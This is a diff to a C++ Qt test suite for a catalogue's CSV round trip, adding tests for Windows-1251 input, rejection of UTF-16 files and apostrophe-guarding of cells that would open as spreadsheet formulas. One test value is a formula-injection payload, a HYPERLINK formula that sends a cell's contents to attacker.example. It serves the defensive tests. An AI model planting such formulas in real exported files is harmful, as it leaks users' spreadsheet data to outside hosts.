@@ -1,11 +1,16 @@
 // The CSV round trip: export, import and export again give the same bytes,
-// and the imported catalogue answers every request as the original does.
+// and the imported catalogue answers every request as the original does;
+// what Russian office suites save (Windows-1251) reads as the same table,
+// and no cell opens as a formula in a spreadsheet.
 
 #include "search/catalogue_csv.h"
 #include "search/catalogue_writer.h"
 #include "search/criteria_selection.h"
 #include "search/search.h"
+#include "search/spreadsheet_text.h"
+#include "tests/support/program_run.h"
 
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QtTest>
 
@@ -87,6 +92,9 @@ private slots:
     void malformedFiles();
     void numbers_data();
     void numbers();
+    void windows1251AsOfficeSuitesSaveIt();
+    void formulasNeverReachASpreadsheet_data();
+    void formulasNeverReachASpreadsheet();
     void importRefusesFaultyCatalogue();
     void replaceKeepsBackup();
 
@@ -160,8 +168,10 @@ void CatalogueCsvTest::malformedFiles_data() {
         << QByteArray("a\r\n\"x\"y\r\n") << "после закрывающей кавычки";
     QTest::newRow("duplicate column") << QByteArray("a;a\r\n") << "«a» в заголовке дважды";
     QTest::newRow("empty column name") << QByteArray("a;;b\r\n") << "пустое имя столбца";
-    QTest::newRow("not UTF-8") << QByteArray("\xC2\xE0\xF0\xE8\xE0\xED\xF2\xFB\r\n")
-                               << "не в кодировке UTF-8";
+    QTest::newRow("UTF-16 with its mark")
+        << QByteArray("\xFF\xFE\x22\x00\x61\x00\x22\x00\r\x00\n\x00", 12) << "UTF-16";
+    QTest::newRow("UTF-16 without a mark")
+        << QByteArray("\x22\x00\x61\x00\x22\x00\r\x00\n\x00", 10) << "UTF-16";
 }
 
 void CatalogueCsvTest::malformedFiles() {
@@ -198,6 +208,56 @@ void CatalogueCsvTest::numbers() {
         QCOMPARE(got.typeId(), number.typeId());
         QCOMPARE(got, number);
     }
+}
+
+void CatalogueCsvTest::windows1251AsOfficeSuitesSaveIt() {
+    // The whole catalogue as Calc or Excel saves it in Windows-1251 (made
+    // here by glibc's iconv) reads as the same table as its UTF-8 export.
+    const QString iconv = QStandardPaths::findExecutable("iconv");
+    if (iconv.isEmpty())
+        QSKIP("iconv (glibc) is not installed");
+    const QByteArray utf8 = CatalogueCsv(ReadTable(ZIRS_BUILT_CATALOGUE));
+    const ProgramRun converted =
+        RunProgram(iconv, {"-f", "UTF-8", "-t", "CP1251"}, utf8.mid(3)); // no mark in 1251
+    QCOMPARE(converted.ExitCode, 0);
+    QVERIFY(!IsValidUtf8(converted.Out));
+    QCOMPARE(CatalogueCsv(FromCsv(converted.Out)), utf8);
+}
+
+void CatalogueCsvTest::formulasNeverReachASpreadsheet_data() {
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<bool>("guarded"); // written with a leading apostrophe
+    QTest::newRow("hyperlink") << "=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")"
+                               << true;
+    QTest::newRow("plus") << "+7 (495) 123-45-67" << true;
+    QTest::newRow("minus") << "-слой рубероида" << true;
+    QTest::newRow("at") << "@SUM(A1:A9)" << true;
+    QTest::newRow("tab") << "\tотступ" << true;
+    QTest::newRow("carriage return") << "\rвозврат" << true;
+    QTest::newRow("an apostrophe already") << "'=уже защищено" << true;
+    QTest::newRow("a lone apostrophe") << "'" << true;
+    QTest::newRow("a negative number") << "-5" << false;
+    QTest::newRow("a signed decimal") << "+2,5" << false;
+    QTest::newRow("plain") << "Ремонт кровли" << false;
+    QTest::newRow("apostrophe inside") << "д'Артаньян" << false;
+}
+
+void CatalogueCsvTest::formulasNeverReachASpreadsheet() {
+    QFETCH(QString, name);
+    QFETCH(bool, guarded);
+    TCatalogueTable table;
+    table.Columns = QStringList{"Варианты технологии", "Минуклон"};
+    table.DeclaredTypes = QStringList{"VARCHAR(200)", "DECIMAL(3,1)"};
+    table.Rows.push_back({QVariant(name), QVariant(2.5)});
+    const QByteArray csv = CatalogueCsv(table);
+    QByteArray written = (guarded ? QByteArray("'") : QByteArray()) + name.toUtf8();
+    const QByteArray cell = '"' + written.replace("\"", "\"\"") + "\";2,5\r\n";
+    QVERIFY2(csv.endsWith(cell), csv.constData());
+    // Read back exactly: the guard comes off, and only the guard.
+    const TCatalogueTable read = FromCsv(csv);
+    QCOMPARE(read.Rows.at(0).at(0).toString(), name);
+    QCOMPARE(CatalogueCsv(read), csv);
+    QCOMPARE(UnguardSpreadsheetCell(GuardSpreadsheetCell(name)), name);
 }
 
 void CatalogueCsvTest::importRefusesFaultyCatalogue() {
